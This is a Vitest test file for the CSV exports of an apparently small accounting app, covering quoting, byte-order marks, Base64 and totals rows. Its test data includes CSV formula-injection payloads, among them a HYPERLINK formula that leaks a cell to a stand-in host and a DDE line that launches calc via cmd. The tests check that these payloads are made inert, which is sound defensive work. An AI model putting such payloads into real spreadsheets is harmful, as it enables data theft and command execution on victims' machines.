import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import {
  amountCell,
  base64Of,
  csvBytes,
  inertCell,
  purchaseCsv,
  salesCsv,
  voucherCsv,
  type PurchaseLine,
  type SalesBill,
} from './csv';
import { totalText } from './reports';

/** The rows of a CSV text as a spreadsheet program reads them (the byte-order mark taken off first). */
function readBack(text: string): string[][] {
  expect(text.startsWith('\uFEFF')).toBe(true);
  const parsed = Papa.parse<string[]>(text.slice(1), { newline: '\r\n' });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

const HOSTILE = [
  'Blue Sea, Trading',
  'The "Best" Co',
  'Line one\nLine two',
  '=HYPERLINK("http://x.example/?leak="&A1,"Click")',
  '+971 50 123',
  "-2+3+cmd|' /C calc'!A0",
  '@SUM(A1:A9)',
  '\tTabbed',
  'مؤسسة النور للتجارة',
  '  padded  ',
];

describe('the cells', () => {
  it.each([
    ['=1+1', "'=1+1"],
    ['+1', "'+1"],
    ['-1', "'-1"],
    ['@A1', "'@A1"],
    ['\t=1', "'\t=1"],
    ['\r=1', "'\r=1"],
    ['a=1', 'a=1'],
    [' =1', ' =1'],
    ['مطعم', 'مطعم'],
    ['', ''],
  ])('the text %j is written %j', (text, cell) => {
    expect(inertCell(text)).toBe(cell);
  });

  it.each([
    ['12', '12.00'],
    ['12.5', '12.50'],
    ['1.005', '1.005'],
    ['-15', '-15.00'],
    ['1e3', '1000.00'],
    [' 7 ', '7.00'],
    // Not a number: kept as received, and inert like any text.
    ['=1+1', "'=1+1"],
    ['', ''],
  ])('the amount %j is written %j', (value, cell) => {
    expect(amountCell(value)).toBe(cell);
  });
});

describe('the Sales CSV', () => {
  const bills: SalesBill[] = HOSTILE.map((customer, i) => ({
    billNo: String(1040 + i),
    date: '2026-12-0' + ((i % 9) + 1),
    customer,
    total: String(10 + i),
    discount: i % 2 ? '1' : '0',
    vat: (0.5 + i / 20).toFixed(2),
    net: (10 + i - (i % 2) + 0.5 + i / 20).toFixed(2),
  }));

  it('reads back as every bill with its figures, a header row and the sums', () => {
    const rows = readBack(salesCsv(bills));
    expect(rows[0]).toEqual(['Bill No', 'Date', 'Customer', 'Total', 'Discount', 'VAT', 'Net']);
    expect(rows.slice(1, -1)).toEqual(
      bills.map((b) => [
        b.billNo,
        b.date,
        inertCell(b.customer),
        amountCell(b.total),
        amountCell(b.discount),
        b.vat,
        b.net,
      ]),
    );
    // A name that looks like a formula is kept, with the quote that keeps it a text.
    expect(rows[4]![2]).toBe(`'${HOSTILE[3]}`);
    expect(rows[3]![2]).toBe('Line one\nLine two');
    expect(rows[9]![2]).toBe('مؤسسة النور للتجارة');
    expect(rows.at(-1)).toEqual([
      'TOTAL',
      '',
      '',
      totalText(bills.map((b) => b.total)),
      totalText(bills.map((b) => b.discount)),
      totalText(bills.map((b) => b.vat)),
      totalText(bills.map((b) => b.net)),
    ]);
    // The net sum is the Sales report's total line of the same bills.
    expect(rows.at(-1)![6]).toBe(totalText(bills.map((b) => b.net)));
  });

  it('quotes by RFC 4180: CR LF between records, a field with a comma, quote or line break in quotes', () => {
    const text = salesCsv([{ ...bills[0]!, customer: 'The "Best", Co' }]);
    expect(text.split('\r\n')).toEqual([
      '\uFEFFBill No,Date,Customer,Total,Discount,VAT,Net',
      '1040,2026-12-01,"The ""Best"", Co",10.00,0.00,0.50,10.50',
      'TOTAL,,,10.00,0.00,0.50,10.50',
    ]);
  });

  it('is UTF-8 with a byte-order mark, and its Base64 decodes to those bytes', () => {
    const bytes = csvBytes(salesCsv([{ ...bills[0]!, customer: 'مطعم' }]));
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder().decode(bytes)).toContain('مطعم');
    const decoded = Uint8Array.from(atob(base64Of(bytes)), (c) => c.charCodeAt(0));
    expect(decoded).toEqual(bytes);
  });

  it('of no bills is the header and a totals row of zeros', () => {
    expect(readBack(salesCsv([]))).toEqual([
      ['Bill No', 'Date', 'Customer', 'Total', 'Discount', 'VAT', 'Net'],
      ['TOTAL', '', '', '0.00', '0.00', '0.00', '0.00'],
    ]);
  });
});

describe('the Purchase and Vouchers CSV', () => {
  it('purchases: every entry with its TRN, bill number and party, and the sums', () => {
    const lines: PurchaseLine[] = HOSTILE.slice(0, 4).map((party, i) => ({
      date: '2026-12-10',
      trn: '10023456789000' + i,
      billNo: `P-${i}`,
      party,
      amount: '100',
      tax: '5',
      total: '105',
    }));
    const rows = readBack(purchaseCsv(lines));
    expect(rows[0]).toEqual(['Date', 'TRN', 'Bill No', 'Party', 'Amount', 'Tax', 'Total']);
    expect(rows.slice(1, -1).map((r) => r[3])).toEqual(HOSTILE.slice(0, 4).map(inertCell));
    expect(rows[1]).toEqual([
      '2026-12-10',
      '100234567890000',
      'P-0',
      'Blue Sea, Trading',
      '100.00',
      '5.00',
      '105.00',
    ]);
    expect(rows.at(-1)).toEqual(['TOTAL', '', '', '', '400.00', '20.00', '420.00']);
  });

  it('vouchers: each with its type, and the Income and Expense totals apart', () => {
    const rows = readBack(
      voucherCsv([
        {
          date: '2026-12-01',
          type: 'Income',
          description: 'Catering, "Al Noor"',
          amount: '200',
          tax: '10',
          total: '210',
        },
        {
          date: '2026-12-02',
          type: 'Expense',
          description: '=cmd',
          amount: '50.5',
          tax: '2.53',
          total: '53.03',
        },
        { date: '2026-12-03', type: 'Expense', description: '', amount: '10', tax: '0.5', total: '10.5' },
      ]),
    );
    expect(rows).toEqual([
      ['Date', 'Type', 'Description', 'Amount', 'Tax', 'Total'],
      ['2026-12-01', 'Income', 'Catering, "Al Noor"', '200.00', '10.00', '210.00'],
      ['2026-12-02', 'Expense', "'=cmd", '50.50', '2.53', '53.03'],
      ['2026-12-03', 'Expense', '', '10.00', '0.50', '10.50'],
      ['TOTAL Income', '', '', '200.00', '10.00', '210.00'],
      ['TOTAL Expense', '', '', '60.50', '3.03', '63.53'],
    ]);
  });
});
